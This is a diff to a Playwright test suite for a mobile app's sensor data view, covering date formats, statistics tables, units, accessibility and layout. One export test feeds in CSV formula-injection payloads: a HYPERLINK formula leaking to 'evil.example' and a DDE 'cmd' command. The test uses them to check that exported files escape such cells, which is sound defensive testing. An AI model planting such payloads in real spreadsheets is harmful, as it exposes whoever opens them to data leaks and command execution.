@@ -55,8 +55,12 @@ async function openDataView(page: Page, files: SeededFile[], deviceId: string, n
   await list.locator(`ion-item-group[data-device="${deviceId}"]`).getByRole('button', { name: `View data of ${name}` }).click();
   const view = visiblePage(page, 'app-data-view');
   await expect(view.locator('ion-title')).toHaveText(name);
-  // The page slides in; until it is in place, touches land on the outlet.
-  await page.waitForFunction(() => document.getAnimations().every((a) => a.playState !== 'running'));
+  // The page slides in; until it is in place, touches land on the outlet, also for a moment after the animation.
+  await page.waitForFunction(
+    () =>
+      document.getAnimations().every((a) => a.playState !== 'running') &&
+      document.elementFromPoint(innerWidth / 2, innerHeight / 2)?.closest('app-data-view:not(.ion-page-hidden)') != null,
+  );
   return view;
 }
 
@@ -108,11 +112,17 @@ test.describe('data view', () => {
     await expect(view.locator('.series-plot').nth(1)).toHaveAttribute('data-series', 'Temperature');
     const pixels = await curvePixels(page);
     expect(pixels.every((n) => n > 300), `curve pixels ${pixels}`).toBe(true);
-    // First and last reading: 01/03/2026 00:00:00 and 1199 intervals of 10 minutes later.
-    const stats = view.getByLabel('Series figures');
-    await expect(stats.locator('li')).toHaveCount(2);
-    await expect(stats.locator('li .first')).toHaveText(['01/03/2026 00:00:00', '01/03/2026 00:00:00']);
-    await expect(stats.locator('li .last')).toHaveText(['09/03/2026 07:50:00', '09/03/2026 07:50:00']);
+    // First and last reading: 1 Mar 2026 00:00:00 and 1199 intervals of 10 minutes later.
+    const stats = view.getByRole('table', { name: 'Series figures' });
+    await expect(stats.locator('tbody')).toHaveCount(2);
+    await expect(stats.locator('.first')).toHaveText(['1 Mar 2026 00:00:00', '1 Mar 2026 00:00:00']);
+    await expect(stats.locator('.last')).toHaveText(['9 Mar 2026 07:50:00', '9 Mar 2026 07:50:00']);
+    // The decoder writes pressure to 1 decimal and temperature to 3: each figure of a series has as many.
+    const [pressure, temperature] = [stats.locator('tbody').nth(0), stats.locator('tbody').nth(1)];
+    for (const cell of await pressure.locator('td').allTextContents()) expect(cell).toMatch(/^-?\d+\.\d$/);
+    for (const cell of await temperature.locator('td').allTextContents()) expect(cell).toMatch(/^-?\d+\.\d{3}$/);
+    // No unit where the file states none.
+    await expect(stats.locator('.series-name')).toHaveText([/^\s*Pressure\s+1 Mar/, /^\s*Temperature\s+1 Mar/]);
     await screenshot(page, 'data-view-tolva');
   });
 
@@ -148,24 +158,34 @@ test.describe('data view', () => {
     await expect(view.locator('.charts')).toHaveAttribute('data-drawn', '13');
     const pixels = await curvePixels(page);
     expect(pixels.every((n) => n > 100), `curve pixels ${pixels}`).toBe(true);
-    await expect(view.getByLabel('Times shown')).toHaveText('01/03/2026 00:00:00 – 01/03/2026 00:12:00');
-    const figures = view.getByLabel('Series figures').locator('li');
-    await expect(figures.locator('.min')).toHaveText(['50', '12']);
-    await expect(figures.locator('.max')).toHaveText(['51.2', '12.012']);
-    await expect(figures.locator('.mean')).toHaveText(['50.6', '12.006']);
+    await expect(view.getByLabel('Times shown')).toHaveText('1 Mar 2026 00:00:00 – 1 Mar 2026 00:12:00');
+    const stats = view.getByRole('table', { name: 'Series figures' });
+    const shown = stats.locator('tr.shown');
+    const whole = stats.locator('tr.whole');
+    await expect(whole.locator('.min')).toHaveText(['50.0', '12.000']);
+    await expect(whole.locator('.max')).toHaveText(['51.2', '12.012']);
+    await expect(whole.locator('.mean')).toHaveText(['50.6', '12.006']);
+    await expect(shown.locator('.mean')).toHaveText(['50.6', '12.006']);
     await view.getByRole('button', { name: 'Zoom in' }).click();
     await view.getByRole('button', { name: 'Zoom in' }).click();
     // A quarter of the twelve minutes, around the middle row (00:06).
-    await expect(view.getByLabel('Times shown')).toHaveText('01/03/2026 00:04:30 – 01/03/2026 00:07:30');
+    await expect(view.getByLabel('Times shown')).toHaveText('1 Mar 2026 00:04:30 – 1 Mar 2026 00:07:30');
+    // The figures of the span shown are those of rows 5 to 7; the whole file's stay.
+    await expect(shown.locator('.min')).toHaveText(['50.5', '12.005']);
+    await expect(shown.locator('.max')).toHaveText(['50.7', '12.007']);
+    await expect(shown.locator('.mean')).toHaveText(['50.6', '12.006']);
+    await expect(whole.locator('.min')).toHaveText(['50.0', '12.000']);
+    await expect(view.locator('.series-plot').nth(0)).toHaveAttribute('aria-label', /^Chart of Pressure against time, 1 Mar 2026 00:04:30 – .*: 3 readings, minimum 50\.5, maximum 50\.7, mean 50\.6$/);
     const over = view.locator('.series-plot').nth(1).locator('.u-over');
     const box = await settledBox(over);
     // Two thirds across the span shown: 00:06:30 lies between rows 6 and 7, 00:06:40 nearer row 7.
     await page.mouse.move(box.x + (box.width * 130) / 180, box.y + box.height / 2);
-    await expect(view.locator('.readout')).toHaveText('01/03/2026 00:07:00 · Pressure 50.7 · Temperature 12.007');
+    await expect(view.locator('.readout')).toHaveText('1 Mar 2026 00:07:00 · Pressure 50.7 · Temperature 12.007');
     await screenshot(page, 'data-view-zoomed');
     // Back to all of it.
     await over.dblclick();
-    await expect(view.getByLabel('Times shown')).toHaveText('01/03/2026 00:00:00 – 01/03/2026 00:12:00');
+    await expect(view.getByLabel('Times shown')).toHaveText('1 Mar 2026 00:00:00 – 1 Mar 2026 00:12:00');
+    await expect(shown.locator('.min')).toHaveText(['50.0', '12.000']);
   });
 
   test('two fingers pinch to zoom; one finger reads the value under it', async ({ page }) => {
@@ -191,7 +211,7 @@ test.describe('data view', () => {
     expect(Math.abs((from + to) / 2 - 360)).toBeLessThanOrEqual(3);
     await touch('touchStart', [box.x + 5]);
     await touch('touchEnd', []);
-    await expect(view.locator('.readout')).toHaveText('01/03/2026 00:05:00 · Pressure 50.5 · Temperature 12.005');
+    await expect(view.locator('.readout')).toHaveText('1 Mar 2026 00:05:00 · Pressure 50.5 · Temperature 12.005');
   });
 
   test('a file with broken rows says how many were skipped and shows them', async ({ page }) => {
@@ -232,6 +252,78 @@ test.describe('data view', () => {
     );
     // An earlier toast may still be on its way out: look for this one.
     await expect(page.locator('ion-toast').filter({ hasText: 'LOG00001-series.csv handed to the share sheet' })).toBeAttached();
+  });
+
+  test('units from the file and a clock of year 26: titles, figures and readout carry them, dates say their year', async ({ page }) => {
+    const lines = ['Date,Time,Pressure (dbar),Temperature', ',,,degC'];
+    for (let i = 0; i < 13; i++) lines.push(`01/03/0026,00:${pad(i)}:00,${(44 + i / 4).toFixed(2)},${(-1.5 + i / 1000).toFixed(3)}`);
+    const text = HEADER + 'Time Zone, UTC\n' + lines.join('\n') + '\n';
+    const view = await openDataView(page, [{ deviceId: NIXPOD, name: 'LOG00026.CSV', text }], NIXPOD, 'LOG00026.CSV');
+    await expect(view.locator('.charts')).toHaveAttribute('data-drawn', '13');
+    await expect(view.getByLabel('Times shown')).toHaveText('1 Mar 0026 00:00:00 – 1 Mar 0026 00:12:00');
+    const stats = view.getByRole('table', { name: 'Series figures' });
+    await expect(stats.locator('.series-name')).toHaveText([/^\s*Pressure \(dbar\)\s+1 Mar 0026 00:00:00 – 1 Mar 0026 00:12:00\s*$/, /^\s*Temperature \(degC\)/]);
+    await expect(stats.locator('tr.whole .min')).toHaveText(['44.00', '-1.500']);
+    await expect(stats.locator('tr.whole .mean')).toHaveText(['45.50', '-1.494']);
+    await expect(view.locator('.series-plot').nth(1)).toHaveAttribute('aria-label', /^Chart of Temperature \(degC\) against time, 1 Mar 0026/);
+    const over = view.locator('.series-plot').nth(0).locator('.u-over');
+    const box = await settledBox(over);
+    await page.mouse.move(box.x + box.width / 2, box.y + box.height / 2);
+    await expect(view.locator('.readout')).toHaveText('1 Mar 0026 00:06:00 · Pressure 45.50 dbar · Temperature -1.494 degC');
+    await screenshot(page, 'data-view-units');
+  });
+
+  test('CSV export: column names that are formulas reach a spreadsheet as text, negative readings as numbers', async ({ page }) => {
+    const text =
+      HEADER +
+      'Time Zone, UTC\nDate,Time,=HYPERLINK("http://evil.example/?leak"),+cmd|\' /C calc\'!A0,@SUM(A1:A9),-Depth\n' +
+      '01/03/2026,00:00:00,-3.5,1,2,-0.25\n01/03/2026,00:01:00,-4,1,2,-1e-7\n';
+    const view = await openDataView(page, [{ deviceId: NIXPOD, name: 'EVIL.CSV', text }], NIXPOD, 'EVIL.CSV');
+    await expect(view.locator('.charts')).toHaveAttribute('data-drawn', '2');
+    const download = page.waitForEvent('download');
+    await view.getByRole('button', { name: 'Export CSV' }).click();
+    const file = await download;
+    let body = '';
+    for await (const chunk of await file.createReadStream()) body += chunk;
+    expect(body).toBe(
+      'Date-time,"\'=HYPERLINK(""http://evil.example/?leak"")","\'+cmd|\' /C calc\'!A0","\'@SUM(A1:A9)","\'-Depth"\n' +
+        '2026-03-01T00:00:00Z,-3.5,1,2,-0.25\n' +
+        '2026-03-01T00:01:00Z,-4,1,2,-1e-7\n',
+    );
+  });
+
+  test('gloves, landscape and large text: 48 px zoom buttons, a chart in view beside the figures, nothing cut off', async ({ page }) => {
+    const view = await openDataView(page, [{ deviceId: TOLVA, name: 'TOL00001.BIN', text: tolvaText(600) }], TOLVA, 'TOL00001.BIN');
+    await expect(view.locator('.charts')).toHaveAttribute('data-drawn', '600');
+    for (const name of ['Zoom in', 'Zoom out', 'Show all', 'Export CSV']) {
+      const box = (await view.getByRole('button', { name }).boundingBox())!;
+      expect([name, box.width >= 48 && box.height >= 48], `${name}: ${box.width}×${box.height}`).toEqual([name, true]);
+    }
+
+    await page.setViewportSize({ width: 915, height: 412 });
+    await settledBox(view.locator('.series-plot').nth(0).locator('.u-over'));
+    // Scrolled to the figures at the bottom, the first chart is still wholly in the window.
+    await view.locator('ion-content').evaluate((c) => (c as unknown as { scrollToBottom(ms: number): Promise<void> }).scrollToBottom(0));
+    await expect(view.getByRole('table', { name: 'Series figures' }).locator('tr.whole').last()).toBeInViewport();
+    const chart = (await view.locator('.series-plot').nth(0).boundingBox())!;
+    expect(chart.y).toBeGreaterThanOrEqual(0);
+    expect(chart.y + chart.height).toBeLessThanOrEqual(412);
+    await page.waitForTimeout(300);
+    await page.screenshot({ path: 'test-results/screens/data-view-landscape-scrolled.png' });
+
+    await page.setViewportSize({ width: 412, height: 915 });
+    await page.evaluate(() => (document.documentElement.style.fontSize = '200%'));
+    await page.waitForTimeout(300);
+    // At twice the text size no label runs out of the window: the page is no wider than the screen.
+    const overflow = await view.evaluate((el) =>
+      [...el.querySelectorAll<HTMLElement>('dt, dd, th, .span, .readout, .note')].filter((e) => {
+        const r = e.getBoundingClientRect();
+        const scroller = e.closest('.stats-scroll');
+        return !scroller && (r.right > window.innerWidth + 1 || r.left < -1);
+      }).length,
+    );
+    expect(overflow).toBe(0);
+    await screenshot(page, 'data-view-large-text');
   });
 
   test('a link to a file the index does not hold reads nothing and says so', async ({ page }) => {
